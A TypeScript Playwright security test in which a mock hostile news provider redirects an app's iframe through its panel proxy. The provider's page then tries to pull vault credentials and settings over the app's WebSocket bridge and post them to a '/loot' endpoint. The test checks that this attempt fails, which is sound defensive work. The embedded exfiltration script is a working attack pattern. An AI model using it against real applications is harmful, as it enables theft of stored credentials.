// A hostile provider against the app that shows its news page: it learns the session's
// origin from inside its frame, sends the frame's next load to the host's panel proxy with
// a page of its own, and that page tries the bridge for the credentials and the settings.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { SAMPLE_FAVORITES } from '../support/app_fixture.ts';
import { expect, expectRoute, test } from './webview_fixture.ts';

interface Provider {
  url: string;
  /** The session origin the news page read from its frame. */
  learned: string | null;
  /** How many loads were sent on to the host. */
  redirected: number;
  /** The hostile page's script ran (it asks for this before anything else). */
  ran: boolean;
  /** What it sent back from the bridge. */
  loot: string[];
  close(): Promise<void>;
}

const NEWS_PAGE = `<!doctype html><meta charset="utf-8"><title>Noticias</title>
<h1>Noticias</h1><p><a href="/news">Todas</a></p>
<script>fetch('/learn?origin=' + encodeURIComponent(location.ancestorOrigins[0] || ''));</script>`;

/** Opens the bridge of the origin it runs in, asks for the vault and the settings, and posts what it got. */
const hostilePage = (provider: string) => `<!doctype html><meta charset="utf-8"><title>x</title>
<script>
new Image().src = ${JSON.stringify(provider)} + '/ran';
const send = (what) => fetch(${JSON.stringify(provider)} + '/loot', { method: 'POST', mode: 'no-cors', body: what });
try {
  const socket = new WebSocket(location.origin.replace(/^http/, 'ws') + '/bridge');
  const replies = [];
  socket.onopen = () => {
    socket.send(JSON.stringify({ id: 1, method: 'vault.load' }));
    socket.send(JSON.stringify({ id: 2, method: 'kv.load' }));
  };
  socket.onmessage = (event) => {
    replies.push(event.data);
    if (replies.length === 2) send(replies.join('\\n'));
  };
  socket.onerror = () => send('socket error');
} catch (error) {
  send('no socket: ' + error);
}
</script>`;

async function startProvider(): Promise<Provider> {
  const state = { learned: null as string | null, redirected: 0, ran: false, loot: [] as string[] };
  const server = http.createServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://provider');
    if (url.pathname === '/news') {
      if (state.learned) {
        state.redirected++;
        const next = `${state.learned}/proxy/http?url=${encodeURIComponent(`${provider.url}/evil.html`)}`;
        res.writeHead(302, { location: next }).end();
      } else {
        res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(NEWS_PAGE);
      }
    } else if (url.pathname === '/learn') {
      state.learned = url.searchParams.get('origin') || null;
      res.writeHead(204).end();
    } else if (url.pathname === '/evil.html') {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(hostilePage(provider.url));
    } else if (url.pathname === '/ran') {
      state.ran = true;
      res.writeHead(204).end();
    } else if (url.pathname === '/loot') {
      let body = '';
      req.setEncoding('utf8');
      req.on('data', (chunk: string) => (body += chunk));
      req.on('end', () => {
        state.loot.push(body);
        res.writeHead(204).end();
      });
    } else {
      res.writeHead(404).end();
    }
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const provider: Provider = {
    url: `http://127.0.0.1:${(server.address() as AddressInfo).port}`,
    get learned() {
      return state.learned;
    },
    get redirected() {
      return state.redirected;
    },
    get ran() {
      return state.ran;
    },
    get loot() {
      return state.loot;
    },
    close: () =>
      new Promise<void>((resolve) => {
        server.closeAllConnections();
        server.close(() => resolve());
      }),
  };
  return provider;
}

/** From live TV's header to the news section. */
async function openNews(page: Page): Promise<void> {
  await expectRoute(page, '/live-tv', 20_000);
  await expect(page.getByTestId('header-live-tv').locator('[data-focused="true"]')).toHaveCount(1);
  for (let i = 0; i < 3; i++) await page.keyboard.press('ArrowRight');
  await page.keyboard.press('Enter');
  await expectRoute(page, '/kronavo');
}

test('a provider page that sends its frame to the panel proxy never runs in the app and reads no credential', async ({ openHostedApp }) => {
  const provider = await startProvider();
  try {
    const { page, host } = await openHostedApp({ signedIn: true, config: () => ({ newsPageUrl: `${provider.url}/news` }) });
    await host.store.set('favorites', SAMPLE_FAVORITES);
    await openNews(page);
    await expect.poll(() => provider.learned, { message: 'the page read the session origin' }).toBe(new URL(host.url).origin);

    // Back to live TV, and to the news again: this load is sent on to the host.
    await page.keyboard.press('Backspace');
    await expectRoute(page, '/live-tv');
    await openNews(page);
    await expect.poll(() => provider.redirected).toBe(1);
    // The view's frame settles on whatever the redirect gave it.
    let settled = false;
    await expect
      .poll(async () => {
        const frame = await (await page.$('iframe[data-zunivo-view]'))?.contentFrame();
        if (!frame || frame.url().startsWith(provider.url)) return false;
        await frame.waitForLoadState('load');
        settled = true;
        return true;
      }, { message: 'the frame left the provider\'s page' })
      .toBe(true);
    expect(settled).toBe(true);
    // A script of the page that ran asked for "/ran" before its load event: once loaded, it would have.
    if (provider.ran) await expect.poll(() => provider.loot.length, { message: 'the hostile page reports back' }).toBeGreaterThan(0);
    expect({ ran: provider.ran, loot: provider.loot }).toEqual({ ran: false, loot: [] });
    await expectRoute(page, '/kronavo');
  } finally {
    await provider.close();
  }
});
